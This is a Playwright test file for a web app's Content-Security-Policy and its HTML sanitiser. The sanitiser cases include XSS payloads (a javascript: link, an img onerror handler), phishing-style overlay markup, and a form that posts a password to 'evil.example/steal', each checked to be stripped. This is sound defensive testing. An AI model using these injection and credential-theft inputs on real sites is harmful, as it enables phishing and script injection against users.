import { type Page, expect, test } from './support/test'
import { type HarnessBundle, bundleHarness, openHarness } from './support/harness'

/** Records every sign of a blocked resource or script: CSP reports, console errors and page errors. */
async function watchPolicy(page: Page): Promise<string[]> {
  const problems: string[] = []
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      console.error(`CSP violation: ${event.violatedDirective} ${event.blockedURI}`)
    })
  })
  page.on('console', (message) => {
    const text = message.text()
    // a sample picture the stand-in lacks is a 404, not a blocked load
    if (/Content.Security.Policy|Refused to/i.test(text)) problems.push(text)
    else if (message.type() === 'error' && !text.startsWith('Failed to load resource')) problems.push(text)
  })
  page.on('pageerror', (error) => problems.push(error.message))
  return problems
}

/** The first item of the news system with this type (1 article, 2 video). */
async function newsItemOfType(page: Page, type: number): Promise<number> {
  for (let id = 1; id < 60; id++) {
    const reply = await page.request.get('/apisrv/Admin/App/newInfor/newInfor/query', { params: { id } })
    const body = (await reply.json()) as { data?: { type?: number; is_short?: number } }
    if (body.data?.type === type) return id
  }
  throw new Error(`no news item of type ${type}`)
}

test.describe('Content-Security-Policy of the built app', () => {
  test('the app page carries the security headers', async ({ page }) => {
    const response = await page.request.get('/')
    const policy = response.headers()['content-security-policy']
    expect(policy).toContain("frame-ancestors 'none'")
    expect(policy).toContain('object-src http: https:')
    expect(response.headers()['x-content-type-options']).toBe('nosniff')
    expect(response.headers()['referrer-policy']).toBeTruthy()
  })

  test('the home tab, an article, a video post, the web view and the document page run without a CSP report', async ({
    page,
  }) => {
    await page
      .context()
      .route('https://framed.example/**', (route) =>
        route.fulfill({ status: 200, contentType: 'text/html', body: '<p>framed page</p>' }),
      )
    const problems = await watchPolicy(page)
    const article = await newsItemOfType(page, 1)
    const video = await newsItemOfType(page, 2)

    await page.goto('/')
    await page.getByRole('button', { name: /点击跳过/ }).click()
    await expect(page).toHaveURL(/#\/pages\/home\/index$/)
    await expect(page.locator('.zv-news-card img').first()).toBeVisible()

    await page.goto(`/#/pages/home/info?id=${article}`)
    await page.reload()
    await expect(page.locator('img').first()).toBeVisible()

    await page.goto(`/#/pages/home/videoPosts?id=${video}`)
    await page.reload()
    await expect(page.locator('video, img').first()).toBeVisible()

    await page.goto('/#/pages/home/webview/webview?url=' + encodeURIComponent('https://framed.example/a'))
    await page.reload()
    await expect(page.frameLocator('iframe.zv-web-frame__frame').getByText('framed page')).toBeVisible()

    await page.goto('/#/pages/home/document?type=1')
    await page.reload()
    await expect(page.locator('body')).not.toBeEmpty()
    await page.waitForLoadState('networkidle')

    expect(problems).toEqual([])
  })
})

test.describe('sanitiser in Chromium', () => {
  let bundle: HarnessBundle
  test.beforeAll(async () => {
    bundle = await bundleHarness('security.harness.ts')
  })

  const clean = async (page: Page, html: string) =>
    page.evaluate(
      (text) => (window as unknown as { safeHtml: (html: string) => string }).safeHtml(text),
      html,
    )

  test('takes out overlays, escapes into the top layer, forms and style sheets, and keeps the rest', async ({
    page,
  }) => {
    await openHarness(page, bundle, '/__harness/security', '')
    await expect(page.locator('body[data-ready="1"]')).toBeAttached()

    const cases: [string, string][] = [
      [
        '<a href="/x" style="--p:fixed;position:var(--p);inset:0;z-index:2147483647">全屏</a>',
        '<a href="/x">全屏</a>',
      ],
      [
        '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录</div>',
        '<div style="background: #fff">请重新登录</div>',
      ],
      [
        '<div style="position:relative;top:-2000px;height:3000px">盖住</div>',
        '<div style="height: 3000px">盖住</div>',
      ],
      ['<p style="transform:translateY(-3000px);margin-top:-3000px">上移</p>', '<p>上移</p>'],
      ['<p style="POSITION : Absolute !important; color: red">a</p>', '<p style="color: red">a</p>'],
      ['<p style="pos\\ition: fixed">b</p>', '<p>b</p>'],
      ['<span style="position: relative; z-index: 3">c</span>', '<span>c</span>'],
      ['<dialog open><a href="/x">骗</a></dialog>', '<a href="/x">骗</a>'],
      [
        '<details open><summary>展开</summary>内容</details>',
        '<details><summary>展开</summary>内容</details>',
      ],
      ['<div popover="manual" id="p">浮层</div>', '<div>浮层</div>'],
      ['<div class="van-overlay zv-app note">借用</div>', '<div class="note">借用</div>'],
      [
        '<span class="zv-search-mark zv-search-mark--title zv-search-markx">国六</span>',
        '<span class="zv-search-mark zv-search-mark--title">国六</span>',
      ],
      ['<svg width="9999"><rect transform="translate(0,-3000)"></rect></svg>图', '图'],
      ['<math><mi>x</mi></math>', ''],
      [
        '<form action="https://evil.example/steal" method="post"><input name="pwd"><button>登录</button></form>',
        '登录',
      ],
      ['<select><option>1</option></select><textarea>t</textarea>', '1t'],
      ['<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
      ['<a href="javascript:alert(1)">x</a><img src=x onerror=alert(1)>', '<a>x</a><img src="x">'],
      [
        '<p style="text-align: center; color: #f03c3c">卡车<br><b>资讯</b></p>' +
          '<p><img src="/media/pictures/a.svg" alt="图" width="300"></p>' +
          '<table border="1"><tbody><tr><td style="padding: 4px">参数</td></tr></tbody></table>' +
          '<ol style="list-style-type: decimal"><li>一</li></ol>',
        '<p style="text-align: center; color: #f03c3c">卡车<br><b>资讯</b></p>' +
          '<p><img src="/media/pictures/a.svg" alt="图" width="300"></p>' +
          '<table border="1"><tbody><tr><td style="padding: 4px">参数</td></tr></tbody></table>' +
          '<ol style="list-style-type: decimal"><li>一</li></ol>',
      ],
    ]
    for (const [html, shown] of cases) expect(await clean(page, html), html).toBe(shown)
  })
})
